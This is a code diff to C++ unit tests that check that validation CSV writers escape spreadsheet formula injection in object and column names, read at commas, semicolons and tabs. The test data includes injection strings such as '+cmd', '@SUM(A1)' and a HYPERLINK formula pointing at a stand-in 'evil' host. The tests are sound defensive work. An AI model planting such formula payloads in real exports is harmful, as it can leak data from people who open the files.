@@ -112,10 +112,25 @@ TEST(ValidationCsv, CheckCaseWriterCreatesTheFolder) {
 }
 
 // Object and column names come from element sets and reference files others made: none reaches a
-// spreadsheet as a formula, in any of the validation CSVs; numbers stay as they are.
+// spreadsheet as a formula, in any of the validation CSVs, read at commas, ";" or tabs; numbers stay
+// as they are.
 TEST(ValidationCsv, NoTextCellStartsAFormula) {
-    const char* const kNames[] = {"=1+1", "@SUM(A1)", "+cmd", "-Z", "\t=1"};
-    for (const char* name : kNames) {
+    struct Name {
+        const char* text;
+        const char* firstCell;  // as the object name, first on its line
+        const char* laterCell;  // as the second column name
+    };
+    const Name kNames[] = {
+        {"=1+1", "'=1+1", "'=1+1"},
+        {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
+        {"+cmd", "'+cmd", "'+cmd"},
+        {"-Z", "'-Z", "'-Z"},
+        {"\t=1", "\"'\t=1\"", "\"'\t'=1\""},
+        {"a;=1+1", "\"a;=1+1\"", "\"a;'=1+1\""},
+        {"b\t@A1", "\"b\t@A1\"", "\"b\t'@A1\""},
+    };
+    for (const Name& entry : kNames) {
+        const char* name = entry.text;
         std::string error;
         BenchmarkResult benchmark;
         benchmark.objectName = name;
@@ -136,47 +151,66 @@ TEST(ValidationCsv, NoTextCellStartsAFormula) {
         ASSERT_TRUE(WriteCheckCaseResults(checkPath, checkCase, error)) << error;
         for (const std::string& path : {benchmarkPath, forwardPath, checkPath}) {
             const std::string text = ReadAll(path);
-            EXPECT_TRUE(tavrin::platform::testing::CsvFormulaCells(text).empty()) << name << "\n" << text;
-            EXPECT_NE(text.find(std::string("'") + name), std::string::npos) << name << "\n" << text;
+            EXPECT_EQ(tavrin::platform::testing::CsvFormulaCellsInEveryReading(text), std::vector<std::string>{})
+                << name << "\n" << text;
+            const std::string cell = path == checkPath ? std::string("time,") + entry.laterCell + "\n"
+                                                       : std::string("\n") + entry.firstCell + ",";
+            EXPECT_NE(text.find(cell), std::string::npos) << name << "\n" << text;
         }
         EXPECT_NE(ReadAll(checkPath).find("\n0,-4\n"), std::string::npos);
     }
 }
 
-// Read back by Python's csv module as a spreadsheet splits it: an object or column name from an element
-// set or a reference file stays one cell of text in every validation CSV, and no cell starts a formula
-// (negative figures stay numbers).
-TEST(ValidationCsv, ANameFromOutsideStaysOneTextCellInEveryValidationCsv) {
-    const std::string name = "Demo,=HYPERLINK(\"http://evil/\"&A1),\"=1+1\"";
+// Read back by Python's csv module as a spreadsheet splits it, at commas, at ";" and at tabs: an object
+// or column name from an element set or a reference file is there whole in every reading of every
+// validation CSV (one text cell read at commas), and no cell starts a formula (negative figures stay
+// numbers).
+TEST(ValidationCsv, ANameFromOutsideStaysTextInEveryReadingOfEveryValidationCsv) {
     const fs::path folder = fs::temp_directory_path() / ("tavrin-validation-spreadsheet-" + std::to_string(::getpid()));
     fs::create_directories(folder);
-    std::string error;
-    BenchmarkResult benchmark;
-    benchmark.objectName = name;
-    benchmark.rows = {{0.0, -1.5, 2.0, -0.25, 1.0}, {60.0, -2.5, 1.0, 0.5, 3.0}};
-    ASSERT_TRUE(WriteBenchmarkCsv((folder / "benchmark.csv").string(), {benchmark}, error)) << error;
-    ForwardPredictionResult forward;
-    forward.objectName = name;
-    ForwardPredictionRow row{};
-    row.values[1] = -3.0;
-    forward.rows = {row, row, row};
-    ASSERT_TRUE(WriteForwardPredictionCsv((folder / "forward.csv").string(), {forward}, error)) << error;
-    CheckCaseResult checkCase;
-    checkCase.columnNames = {"time", name};
-    checkCase.rows = {{0.0, -4.0}};
-    ASSERT_TRUE(WriteCheckCaseResults((folder / "check.csv").string(), checkCase, error)) << error;
-    VettingResult vetting;
-    tavrin::engine::tle::TleRecord a{}, b{};
-    a.epoch = ephemeris::MakeCalendarTime(2024, 3, 1, 12, 0, 10.4);
-    b.epoch = ephemeris::MakeCalendarTime(2024, 3, 2, 12, 0, 0.2);
-    vetting.dailySamples = {a, b};
-    vetting.pairs.push_back({0, 1, 0.99988, -0.0291, -0.029103, true});
-    ASSERT_TRUE(WriteVettingCsv((folder / "vetting.csv").string(), vetting, error)) << error;
-    struct Case { const char* file; int wholeCells; };
-    const Case kCases[] = {{"benchmark.csv", 2}, {"forward.csv", 3}, {"check.csv", 1}, {"vetting.csv", 0}};
-    for (const Case& c : kCases) {
-        const std::string seen = tavrin::testing::CsvCellsSeenByPython((folder / c.file).string(), name, "HYPERLINK");
-        EXPECT_EQ(seen, "whole: " + std::to_string(c.wholeCells) + "\npieces: 0\nformulas: 0\n") << c.file;
+    struct Name { std::string text; std::string piece; };
+    const Name kNames[] = {
+        {"Demo,=HYPERLINK(\"http://evil/\"&A1),\"=1+1\"", "HYPERLINK"},
+        {"a;=1+1", "1+1"},
+        {"b\t@A1;-2", "A1"},
+    };
+    for (const Name& n : kNames) {
+        const std::string& name = n.text;
+        std::string error;
+        BenchmarkResult benchmark;
+        benchmark.objectName = name;
+        benchmark.rows = {{0.0, -1.5, 2.0, -0.25, 1.0}, {60.0, -2.5, 1.0, 0.5, 3.0}};
+        ASSERT_TRUE(WriteBenchmarkCsv((folder / "benchmark.csv").string(), {benchmark}, error)) << error;
+        ForwardPredictionResult forward;
+        forward.objectName = name;
+        ForwardPredictionRow row{};
+        row.values[1] = -3.0;
+        forward.rows = {row, row, row};
+        ASSERT_TRUE(WriteForwardPredictionCsv((folder / "forward.csv").string(), {forward}, error)) << error;
+        CheckCaseResult checkCase;
+        checkCase.columnNames = {"time", name};
+        checkCase.rows = {{0.0, -4.0}};
+        ASSERT_TRUE(WriteCheckCaseResults((folder / "check.csv").string(), checkCase, error)) << error;
+        VettingResult vetting;
+        tavrin::engine::tle::TleRecord a{}, b{};
+        a.epoch = ephemeris::MakeCalendarTime(2024, 3, 1, 12, 0, 10.4);
+        b.epoch = ephemeris::MakeCalendarTime(2024, 3, 2, 12, 0, 0.2);
+        vetting.dailySamples = {a, b};
+        vetting.pairs.push_back({0, 1, 0.99988, -0.0291, -0.029103, true});
+        ASSERT_TRUE(WriteVettingCsv((folder / "vetting.csv").string(), vetting, error)) << error;
+        struct Case { const char* file; int names; };
+        const Case kCases[] = {{"benchmark.csv", 2}, {"forward.csv", 3}, {"check.csv", 1}, {"vetting.csv", 0}};
+        for (const Case& c : kCases) {
+            const std::string count = std::to_string(c.names);
+            const std::string path = (folder / c.file).string();
+            EXPECT_EQ(tavrin::testing::CsvCellsSeenByPython(path, name, n.piece, "comma"),
+                      "whole: " + count + "\npieces: 0\njoined: " + count + "\nformulas: 0\n") << name << ", " << c.file;
+            for (const char* reading : {"semicolon", "tab"}) {
+                const std::string seen = tavrin::testing::CsvCellsSeenByPython(path, name, n.piece, reading);
+                EXPECT_NE(seen.find("\njoined: " + count + "\nformulas: 0\n"), std::string::npos)
+                    << name << ", " << c.file << ", " << reading << "\n" << seen;
+            }
+        }
     }
     fs::remove_all(folder);
 }
